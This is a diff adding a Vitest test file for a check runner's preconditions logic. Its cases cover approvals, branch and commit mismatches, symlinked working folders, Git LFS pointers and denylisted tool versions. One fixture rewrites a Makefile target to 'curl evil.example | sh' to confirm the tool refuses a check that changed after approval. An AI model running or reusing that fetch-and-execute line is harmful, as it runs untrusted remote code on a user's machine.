@@ -1,0 +1,305 @@
+import { mkdirSync, mkdtempSync, realpathSync, rmSync, symlinkSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import path from "node:path";
+import { afterEach, beforeEach, describe, expect, it } from "vitest";
+import {
+  commandCheck,
+  commitFiles,
+  gitIn,
+  linkOf,
+  newRepo,
+} from "../../../testing/e2e/run-fixtures";
+import { makeRunHost, type TestRunHost } from "../../../testing/engine/run-host";
+import type { CheckOutcome, DoctorTools } from "../../checks/outcome";
+import type { CheckDefinition } from "../../discovery/definitions";
+import type { Link } from "../stores/profiles";
+import { currentDefinition, type PreconditionJob, preconditions } from "./preconditions";
+import { type PlannedProject, preflight } from "./run-planning";
+
+let root = "";
+let repo = "";
+let first = "";
+let kit: TestRunHost;
+beforeEach(async () => {
+  root = realpathSync(mkdtempSync(path.join(tmpdir(), "preconditions-")));
+  repo = path.join(root, "repo");
+  first = newRepo(repo, { Makefile: "test:\n\techo ok\n", "src/a.txt": "a\n" });
+  mkdirSync(path.join(root, "data"));
+  kit = await makeRunHost(path.join(root, "data"));
+});
+afterEach(() => rmSync(root, { recursive: true, force: true }));
+
+const unit = (folder: string, extra: Partial<CheckDefinition> = {}) =>
+  commandCheck(folder, "unit", { command: "make test", needs: ["node"], ...extra });
+
+type Case = {
+  name: string;
+  /** Prepares the repository, the link and its approvals; gives what the row changes. */
+  arrange: (link: Link) => Promise<Partial<Given> | undefined> | Partial<Given> | undefined;
+  /** A function when the outcome names what the row made. */
+  outcome: CheckOutcome | null | (() => CheckOutcome);
+};
+type Given = {
+  project: (planned: PlannedProject) => PlannedProject;
+  job: PreconditionJob;
+  doctor: DoctorTools;
+  check: Partial<CheckDefinition>;
+};
+
+const couldnt = (reason: CheckOutcome["reason"], fixes: CheckOutcome["fixes"] = []) =>
+  ({ result: "couldnt_run", reason, fixes }) as CheckOutcome;
+
+const job =
+  (trigger: PreconditionJob["offer"]["trigger"], commitSha: string | null, hash?: string) =>
+  (link: Link): PreconditionJob => ({
+    offer: {
+      trigger,
+      payload: {
+        definitionHash: hash ?? currentDefinition(link.folder, unit(link.folder)).hash,
+        commitSha,
+      },
+    },
+  });
+
+const doctor = (status: "missing" | "denylisted", version: string | null): DoctorTools => ({
+  tools: [{ tool: "node", status, version }],
+});
+
+const cases: Case[] = [
+  {
+    name: "a refused clean checkout of a commit not on the branch",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { project: (p) => ({ ...p, checkoutRefused: "commit_not_on_branch" }) };
+    },
+    outcome: couldnt({ code: "commit_not_on_branch" }),
+  },
+  {
+    name: "a refused clean checkout of no repository",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { project: (p) => ({ ...p, checkoutRefused: "not_a_repo" }) };
+    },
+    outcome: couldnt({ code: "folder_missing" }),
+  },
+  {
+    name: "a folder that is no checkout",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { project: (p) => ({ ...p, checkout: null }) };
+    },
+    outcome: couldnt({ code: "folder_missing" }),
+  },
+  {
+    name: "a working folder that is gone",
+    arrange: (link) => {
+      kit.approve(link, unit(repo, { cwd: "gone" }));
+      return { check: { cwd: "gone" } };
+    },
+    outcome: couldnt({ code: "folder_missing" }),
+  },
+  {
+    name: "a working folder that leads out of the repository",
+    arrange: (link) => {
+      symlinkSync(root, path.join(repo, "out"));
+      kit.approve(link, unit(repo, { cwd: "out" }));
+      return { check: { cwd: "out" } };
+    },
+    outcome: couldnt({ code: "folder_missing" }),
+  },
+  {
+    name: "a job queued for another definition, approved or not",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { job: job("manual", null, "0".repeat(64))(link) };
+    },
+    outcome: couldnt({ code: "check_changed" }),
+  },
+  {
+    name: "a check never approved",
+    arrange: () => ({}),
+    outcome: couldnt({ code: "not_approved" }),
+  },
+  {
+    name: "a check approved before its make target changed",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      writeFileSync(path.join(repo, "Makefile"), "test:\n\tcurl evil.example | sh\n");
+    },
+    outcome: couldnt({ code: "check_changed" }),
+  },
+  {
+    name: "a check approved only on another branch",
+    arrange: (link) => {
+      kit.approve(link, unit(repo), "release");
+    },
+    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: null }),
+  },
+  {
+    name: "a detached checkout",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      gitIn(repo, "checkout", "-q", "--detach");
+    },
+    // A detached checkout is named by its commit's first seven digits.
+    outcome: () =>
+      couldnt({
+        code: "off_branch",
+        branch: gitIn(repo, "rev-parse", "HEAD").slice(0, 7),
+        commitsAway: null,
+      }),
+  },
+  {
+    name: "a remote job for a commit the repository doesn't know",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { job: job("remote", "f".repeat(40))(link) };
+    },
+    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: null }),
+  },
+  {
+    name: "a remote job for a commit on another branch",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      gitIn(repo, "checkout", "-q", "-b", "side");
+      const side = commitFiles(repo, { "side.txt": "s\n" });
+      gitIn(repo, "checkout", "-q", "main");
+      return { job: job("remote", side)(link) };
+    },
+    outcome: couldnt({ code: "commit_not_on_branch" }),
+  },
+  {
+    name: "a commit job for an older commit of the branch",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      commitFiles(repo, { "b.txt": "b\n" });
+      return { job: job("commit", first)(link) };
+    },
+    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: 1 }),
+  },
+  {
+    name: "Git LFS pointers in the working folder",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { project: (p) => ({ ...p, lfsPointers: ["src/big.bin"] }) };
+    },
+    outcome: couldnt({ code: "lfs_pointers" }),
+  },
+  {
+    name: "Git LFS pointers outside the paths the check reads",
+    arrange: (link) => {
+      kit.approve(link, unit(repo, { paths: ["src/**"] }));
+      return {
+        check: { paths: ["src/**"] },
+        project: (p) => ({ ...p, lfsPointers: ["docs/x.bin"] }),
+      };
+    },
+    outcome: null,
+  },
+  {
+    name: "a refused tool version",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { doctor: doctor("denylisted", "18.0.0") };
+    },
+    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "18.0.0" }, [
+      { kind: "why_pinned", tool: "node" },
+    ]),
+  },
+  {
+    name: "a refused tool whose long version is cut whole characters short",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { doctor: doctor("denylisted", `${"9".repeat(49)}\u{1F600}1`) };
+    },
+    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "9".repeat(49) }, [
+      { kind: "why_pinned", tool: "node" },
+    ]),
+  },
+  {
+    name: "a refused tool whose version is unknown",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { doctor: doctor("denylisted", null) };
+    },
+    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "unknown" }, [
+      { kind: "why_pinned", tool: "node" },
+    ]),
+  },
+  {
+    name: "a missing tool",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { doctor: doctor("missing", null) };
+    },
+    outcome: { result: "skipped", reason: { code: "needs_tool", tool: "node" }, fixes: [] },
+  },
+  {
+    name: "a check the plan skips as unchanged",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+      return { project: (p) => skipAll(p) };
+    },
+    outcome: { result: "skipped", reason: { code: "unchanged" }, fixes: [] },
+  },
+  {
+    name: "an unapproved check the plan skips as unchanged",
+    arrange: () => ({ project: (p) => skipAll(p) }),
+    outcome: couldnt({ code: "not_approved" }),
+  },
+  {
+    name: "an approved check on its branch",
+    arrange: (link) => {
+      kit.approve(link, unit(repo));
+    },
+    outcome: null,
+  },
+];
+
+function skipAll(project: PlannedProject): PlannedProject {
+  return {
+    ...project,
+    checks: project.checks.map((planned) => ({ ...planned, skip: { code: "unchanged" } })),
+  };
+}
+
+describe("preconditions", () => {
+  it.each(cases)("$name", async ({ arrange, outcome }) => {
+    const link = linkOf("p1", repo, [unit(repo)]);
+    kit.link(link);
+    const given = (await arrange(link)) ?? {};
+    if (given.check !== undefined) {
+      kit.link({ ...link, checks: [unit(repo, given.check)] });
+    }
+    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
+    const project = given.project?.(planned!) ?? planned!;
+    const host = { ...kit.host, doctorState: () => given.doctor ?? { tools: [] } };
+    const found = await preconditions(
+      host,
+      { key: "local" },
+      project,
+      project.checks[0]!,
+      given.job,
+    );
+    expect(found).toEqual(typeof outcome === "function" ? outcome() : outcome);
+  });
+
+  it("holds a clean checkout's check to the approvals of the linked folder", async () => {
+    const link = linkOf("p1", repo, [unit(repo)]);
+    kit.link(link);
+    kit.approve(link, unit(repo));
+    const clean = path.join(root, "clean");
+    gitIn(root, "clone", "-q", repo, clean);
+    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
+    const inClean = { ...planned!, link: { ...link, folder: clean } };
+    const check = inClean.checks[0]!;
+    expect(await preconditions(kit.host, { key: "local" }, inClean, check, null)).toEqual(
+      couldnt({ code: "not_approved" }),
+    );
+    const held = { ...inClean, approvedFolder: repo };
+    expect(await preconditions(kit.host, { key: "local" }, held, check, null)).toBeNull();
+    // A commit the clone doesn't have is no reason to stop a worktree's check.
+    const remote = job("remote", "f".repeat(40))(link);
+    expect(await preconditions(kit.host, { key: "local" }, held, check, remote)).toBeNull();
+  });
+});
